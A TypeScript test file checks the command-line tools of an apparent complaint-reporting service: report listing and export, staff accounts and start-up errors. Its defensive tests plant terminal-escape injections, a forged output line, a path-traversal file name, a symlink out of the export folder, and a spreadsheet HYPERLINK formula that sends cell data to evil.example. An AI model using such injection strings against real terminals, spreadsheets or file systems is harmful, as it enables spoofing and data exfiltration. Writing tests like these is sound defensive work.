import { spawn, spawnSync } from 'node:child_process';
import {
  existsSync,
  mkdirSync,
  mkdtempSync,
  readdirSync,
  rmSync,
  symlinkSync,
  writeFileSync,
} from 'node:fs';
import { tmpdir } from 'node:os';
import { createServer } from 'node:net';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { prepareReport, type NotifyBody } from '../services/notify.js';
import { loadConfig } from '../config.js';
import { openStore } from '../store/open.js';
import { pngSample } from '../../fixtures/media.js';
import { compileServer, reportBody, wireFile } from '../test-harness.js';

// The tools run as the office runs them: compiled, as processes of their own,
// on a database in a temporary folder.
let outDir = '';
const dir = mkdtempSync(join(tmpdir(), 'zentor-cli-'));
const env = { ...process.env, DATA_DIR: join(dir, 'data') };

beforeAll(() => {
  outDir = compileServer('zentor-cli-test');
}, 60000);
afterAll(() => {
  rmSync(dir, { recursive: true, force: true });
  if (outDir) rmSync(outDir, { recursive: true, force: true });
});

function tool(name: string, ...args: string[]) {
  return toolWith({}, name, ...args);
}

function toolWith(more: Record<string, string>, name: string, ...args: string[]) {
  const r = spawnSync(process.execPath, [join(outDir, 'cli', `${name}.js`), ...args], {
    env: { ...env, ...more },
    encoding: 'utf8',
  });
  return { status: r.status, out: r.stdout, err: r.stderr };
}

const png = pngSample();

describe('office tools', () => {
  it('import addresses, then list, show and export a report', async () => {
    const csv = join(dir, 'a.csv');
    writeFileSync(
      csv,
      'LON,LAT,NUMBER,STREET,UNIT,CITY,DISTRICT,REGION,POSTCODE,ID,HASH\n' +
        '-80.1,35.2,12,Oak Ave,,Corrick,,MI,30555,,\n' +
        '-80.1,35.2,12,Oak Ave,2B,Corrick,,MI,30555,,\n' +
        '-80.1,35.2,a,b,,Corrick,,MI,30555,,\n' +
        '-80.1,95,14,Oak Ave,,Corrick,,MI,30555,,\n',
    );
    expect(tool('addresses', 'import', csv)).toMatchObject({
      status: 0,
      out: /^1 addresses added.*\n2 rows skipped as no address: 1 with a house number without a digit, 1 with a position out of range\n$/,
    });

    const store = await openStore(loadConfig(env));
    const body: NotifyBody = reportBody(
      { Narrative: 'n', files: [wireFile(png, 'image/png', '../../x.sh')] },
      'Complaint(English)',
    );
    const report = await prepareReport(body);
    if (typeof report === 'string') throw new Error(report);
    const { id } = await store.saveReport(report);
    await store.close();

    expect(tool('reports', 'list')).toMatchObject({ status: 0, out: new RegExp(`^${id}\\t`) });
    const shown = tool('reports', 'show', String(id));
    expect(shown.status).toBe(0);
    expect(JSON.parse(shown.out)).toMatchObject({
      narrative: 'n',
      attachments: [{ name: '../../x.sh' }],
    });

    const out = join(dir, 'out');
    expect(tool('reports', 'export', String(id), out).status).toBe(0);
    expect(readdirSync(join(out, `report-${id}`)).sort()).toEqual([
      'attachment-01.png',
      'report.json',
    ]);
  });

  it('answers a missing file or an export in the way with one line, not a trace', () => {
    const cases = [
      tool('addresses', 'import', join(dir, 'missing.csv')),
      tool('reports', 'export', '1', join(dir, 'out')),
    ];
    for (const r of cases) {
      expect(r.status).toBe(1);
      expect(r.err).toMatch(/^.+(does not exist|exists already; nothing was overwritten)\n$/);
    }
    expect(tool('reports', 'show', '999')).toMatchObject({ status: 1, err: 'no report 999\n' });
    expect(tool('reports', 'frobnicate').status).toBe(2);
  });
});

describe('office tools against planted data', () => {
  /** Stores a report straight into the database, as data stored before the checks were there. */
  async function planted(kind: string, more: Record<string, unknown> = {}): Promise<number> {
    const store = await openStore(loadConfig(env));
    try {
      const report = await prepareReport(reportBody({ Narrative: 'n', ...more }));
      if (typeof report === 'string') throw new Error(report);
      return (await store.saveReport({ ...report, kind })).id;
    } finally {
      await store.close();
    }
  }

  it("5: print a report's texts with their control characters escaped", async () => {
    const attacks = [
      'Complaint(\u001b[31mEnglish)',
      'Complaint(\u001b]0;pwned\u0007)',
      'Complaint(\u001b]8;;https://evil.example\u001b\\link\u001b]8;;\u001b\\)',
      'Complaint(English)\n999\t2026-01-01T00:00:00.000Z\tCommendation(forged)',
      'Complaint(\u009b2J\u202eevil)',
    ];
    const ids: number[] = [];
    for (const kind of attacks) ids.push(await planted(kind, { Name: 'Jo\u001b[8m' }));
    const listed = tool('reports', 'list')
      .out.split('\n')
      .filter((l) => ids.some((id) => l.startsWith(`${id}\t`)));
    expect(listed).toHaveLength(attacks.length);
    for (const line of listed) {
      expect(line.split('\t')).toHaveLength(7);
      expect(line).not.toMatch(/(?!\t)\p{Cc}|\u202e/u);
    }
    expect(listed[0]).toContain('Complaint(\\x1b[31mEnglish)');
    // Pasted into a spreadsheet, the tab-separated lines are cells: none may start a formula.
    const formula = await planted('=HYPERLINK("http://evil.example/?"&A1,"x")');
    const line = tool('reports', 'list')
      .out.split('\n')
      .find((l) => l.startsWith(`${formula}\t`));
    expect(line?.split('\t')[2]).toBe(`'=HYPERLINK("http://evil.example/?"&A1,"x")`);
    const shown = tool('reports', 'show', String(ids[4]));
    expect(shown.out).not.toMatch(/(?!\n)\p{Cc}|\u202e/u);
    expect(JSON.parse(shown.out)).toMatchObject({ kind: attacks[4], name: 'Jo\u001b[8m' });
  });

  it('12: take report ids as plain decimal numbers only', () => {
    for (const id of ['1e0', '0x1', ' 1', '1 ', '+1', '1.0', '01', '0b1', '1_0', '１']) {
      expect(tool('reports', 'show', id), JSON.stringify(id)).toMatchObject({
        status: 2,
        err: 'ID must be a report number, as `list` shows it\n',
      });
    }
  });

  it('12: export follows no planted link out of the target', async () => {
    const id = await planted('Complaint(English)');
    const target = join(dir, 'export-target');
    const outside = join(dir, 'outside');
    mkdirSync(target);
    mkdirSync(outside);
    symlinkSync(outside, join(target, `report-${id}`));
    const r = tool('reports', 'export', String(id), target);
    expect(r.status).toBe(1);
    expect(r.err).toMatch(/exists already; nothing was overwritten\n$/);
    expect(readdirSync(outside)).toEqual([]);
    expect(existsSync(join(outside, 'report.json'))).toBe(false);
  });
});

describe('staff accounts', () => {
  it('adds, lists, disables, enables and resets accounts; no account exists before', async () => {
    const password = { STAFF_PASSWORD: 'a long enough secret' };
    expect(tool('staff', 'list')).toMatchObject({ status: 0, out: 'no staff accounts\n' });
    expect(toolWith(password, 'staff', 'add', 'Jo.Smith')).toMatchObject({
      status: 0,
      out: 'jo.smith added\n',
    });
    const refusals: [Record<string, string>, string[], number, RegExp][] = [
      [password, ['add', 'jo.smith'], 1, /^jo\.smith exists already; nothing was changed\n$/],
      [{ STAFF_PASSWORD: 'short' }, ['add', 'kim'], 1, /^a password needs at least 12/],
      // No terminal to ask on (the test's stdin is a pipe) and no STAFF_PASSWORD.
      [{}, ['add', 'kim'], 1, /^no terminal to ask for the password on; set STAFF_PASSWORD\n$/],
      [password, ['add', '../x'], 2, /^NAME must be/],
      [password, ['add', 'x\u001b]0;pwned\u0007'], 2, /^NAME must be/],
      [password, ['disable', 'nobody'], 1, /^no staff account nobody\n$/],
    ];
    for (const [more, args, status, err] of refusals) {
      expect(toolWith(more, 'staff', ...args), args.join(' ')).toMatchObject({ status, err });
    }
    const store = await openStore(loadConfig(env));
    try {
      const first = (await store.getStaff('jo.smith'))?.passwordHash;
      expect(first).toMatch(/^scrypt\$/);
      expect(first).not.toContain(password.STAFF_PASSWORD);
      const now = Date.now();
      await store.createStaffSession({
        idHash: 'h1',
        staff: 'jo.smith',
        csrf: 'c',
        createdAt: now,
        lastSeen: now,
      });
      expect(tool('staff', 'disable', 'jo.smith')).toMatchObject({ status: 0 });
      expect(await store.getStaffSession('h1')).toBeUndefined();
      expect(tool('staff', 'list').out).toMatch(/^jo\.smith\tdisabled\tadded \d{4}-/);
      expect(tool('staff', 'enable', 'jo.smith').status).toBe(0);
      expect(
        toolWith({ STAFF_PASSWORD: 'another fine secret' }, 'staff', 'reset', 'jo.smith'),
      ).toMatchObject({
        status: 0,
        out: 'jo.smith has a new password\n',
      });
      const after = await store.getStaff('jo.smith');
      expect(after).toMatchObject({ disabled: false });
      expect(after?.passwordHash).not.toBe(first);
    } finally {
      await store.close();
    }
  });
});

describe('starting the server', () => {
  // The process as `npm start` runs it; asynchronous, so the test can hold a port meanwhile.
  const start = (settings: Record<string, string>) =>
    new Promise<{ status: number | null; err: string }>((resolve) => {
      const child = spawn(process.execPath, [join(outDir, 'main.js')], {
        env: { ...env, APP_DIR: join(dir, 'no-app'), SAMPLE_DATA: '0', ...settings },
      });
      let err = '';
      child.stderr.on('data', (d: Buffer) => (err += d.toString()));
      child.on('exit', (status) => resolve({ status, err }));
    });

  // A real full disk: a small memory file system, filled, in a mount namespace
  // of the server's own, so nothing outside the test sees it. Needs root.
  const canMount =
    process.getuid?.() === 0 &&
    spawnSync('unshare', ['-m', 'true']).status === 0 &&
    !process.env.DATABASE_URL;
  it.skipIf(!canMount)('9: a first start on a full disk says so in one line', async () => {
    const mount = join(dir, 'full-disk');
    mkdirSync(mount);
    const script =
      `mount -t tmpfs -o size=128k tmpfs "$DATA_DIR" && ` +
      `(head -c 1000000 /dev/zero > "$DATA_DIR/filler" 2>/dev/null; ` +
      `exec "${process.execPath}" "${join(outDir, 'main.js')}")`;
    const r = await new Promise<{ status: number | null; err: string }>((resolve) => {
      const child = spawn('unshare', ['-m', 'sh', '-c', script], {
        env: { ...env, DATA_DIR: mount, APP_DIR: join(dir, 'no-app'), PORT: '0' },
      });
      let err = '';
      child.stderr.on('data', (d: Buffer) => (err += d.toString()));
      child.on('exit', (status) => resolve({ status, err }));
    });
    expect(r.status).toBe(1);
    expect(r.err).toBe(
      `No built app in ${join(dir, 'no-app')}; run npm run build:app. Serving the services only.\n` +
        `Cannot start: the disk holding ${join(mount, 'zentor.db')} is full; free some space and start again.\n`,
    );
  });

  it('stops with one line naming the setting to change, not a trace', async () => {
    const taken = createServer();
    await new Promise<void>((r) => taken.listen(0, '127.0.0.1', r));
    const address = taken.address();
    const port = String(typeof address === 'object' && address ? address.port : 0);
    try {
      const cases: [Record<string, string>, RegExp][] = [
        [{ PORT: 'abc' }, /^Cannot start: PORT must be a whole number\n$/],
        [
          // Nothing listens on port 1.
          { DATABASE_URL: 'postgres://office:s3cret@127.0.0.1:1/zentor' },
          /^Cannot start: the database of DATABASE_URL cannot be used: connect ECONNREFUSED 127\.0\.0\.1:1$/m,
        ],
        [
          { PORT: port },
          new RegExp(
            `^Cannot start: 127\\.0\\.0\\.1:${port} is in use; choose another PORT\\.$`,
            'm',
          ),
        ],
      ];
      for (const [settings, message] of cases) {
        const r = await start(settings);
        expect(r.status).toBe(1);
        expect(r.err).toMatch(message);
        expect(r.err).not.toMatch(/^\s+at /m);
        expect(r.err).not.toMatch(/s3cret/);
      }
    } finally {
      taken.close();
    }
  });
});
